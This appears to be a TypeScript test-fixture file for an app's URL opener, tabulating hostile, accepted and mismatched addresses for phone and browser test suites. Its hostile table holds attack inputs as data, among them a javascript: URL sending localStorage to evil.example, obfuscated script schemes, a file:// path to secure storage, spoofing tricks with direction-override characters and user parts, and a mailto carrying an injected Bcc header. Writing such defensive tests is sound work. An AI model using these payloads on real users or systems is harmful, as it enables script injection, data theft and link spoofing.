// Addresses the openers meet, for the phone's and the browser's opener alike: each platform's
// suite runs the same tables against its own twin.
import type * as Opener from '@/core/platform/opener';

export const NOT_SUPPORTED = { opened: false, message: 'Sorry, the requested url is not supported.' };
export const NOT_OPENED = { opened: false, message: 'Sorry, there was an error opening the requested url.' };

// Each hostile address carries SECRET where a script or a rider's value would be, so the log
// line can be checked to hold nothing of the address beyond its scheme.
export const HOSTILE: [string, string][] = [
  ['a script address', 'javascript:fetch("//evil.example/"+localStorage.SECRET)'],
  ['a script address in mixed case', 'JaVaScRiPt:alert(SECRET)'],
  ['a script address after a blank', ' javascript:alert(SECRET)'],
  ['a script address after a tab and a line break', '\t\njavascript:alert(SECRET)'],
  ['a web address after a blank', ' https://evil.example/SECRET'],
  ['a data address', 'data:text/html,<script>alert(SECRET)</script>'],
  ['a script of the old scripting engine', 'vbscript:msgbox(SECRET)'],
  ['a file on the device', 'file:///data/SECRET/secureStorage'],
  ['an Android intent', 'intent://SECRET#Intent;scheme=http;package=evil;end'],
  ['a relative address', '/server/SECRET'],
  ['an address without a scheme', 'evil.example/SECRET'],
  ['an empty address', ''],
  ['a very long web address', `https://evil.example/SECRET${'a'.repeat(5000)}`],
  ['a web address with a user part', 'https://tallwick.example@evil.example/SECRET'],
  ['a web address hiding a direction change', 'https://evil.example/\u202Egnp.SECRET'],
  ['a web address with a backslash', 'https://evil.example\\@tallwick.example/SECRET'],
  ['a telephone address holding a script', 'tel:javascript:alert(SECRET)'],
  ['a mail address with a line break', 'mailto:help@evil.example?body=SECRET\r\nBcc: all@evil.example'],
];

/** Addresses every opener hands on to the caller that takes their kind. */
export const ACCEPTED = [
  ['a web page', 'https://tallwick.example/places/summit-bakery?from=app#hours', ['web']],
  ['a plain web page with a port', 'HTTP://127.0.0.1:8787/legal/terms', ['web']],
  ['a telephone number as the records write it', 'tel:+44 20 7946 0958', ['phone']],
  ['a text message with a body', 'sms:+19705550199?body=Lost%20bag', ['phone']],
  ['a mail draft', 'mailto:help@tallwick.example?subject=Tallwick%20App%20Help&body=Name%3A%20Ann%0D%0A', ['mail']],
] as const;

/** Sound addresses handed to a caller that does not take their kind. */
export const MISMATCHED = [
  ['a telephone number to a web page caller', 'tel:+19705550199', ['web']],
  ['a web page to the dialler', 'https://tallwick.example/call', ['phone']],
  ['a store page to a caller that takes no store pages', 'itms-apps://apps.apple.com/app/id000000', undefined],
] as const;

/** Questions whether an app takes an address, and whether the opener accepts it at all. */
export const ASKED = [
  ['a hostile address', 'javascript:alert(1)', ['mail'], false],
  ['a mail address to a mail caller', 'mailto:help@tallwick.example', ['mail'], true],
  ['a mail address to a phone caller', 'mailto:help@tallwick.example', ['phone'], false],
] as const;

export const THEME = { surfaceTertiary: '#F4F4F4', textPrimary: '#1B1B1F', backgroundPrimary: '#FFFFFF' };

/** Every caller's kind of address, each through `opener`, crossed with every hostile address. */
export function hostileCases(opener: typeof Opener) {
  const callers: [string, (address: string) => Promise<unknown>][] = [
    ['in-app page', (a) => opener.openInAppBrowserLink(a, THEME)],
    ['web page', (a) => opener.openExternalUrl(a, { kinds: ['web'] })],
    ['phone', (a) => opener.openExternalUrl(a, { kinds: ['phone'], askFirst: true })],
    ['mail', (a) => opener.openExternalUrl(a, { kinds: ['mail'] })],
    ['any address', (a) => opener.openExternalUrl(a)],
  ];
  return callers.flatMap(([caller, open]) => HOSTILE.map(([what, address]) => [caller, what, address, open] as const));
}
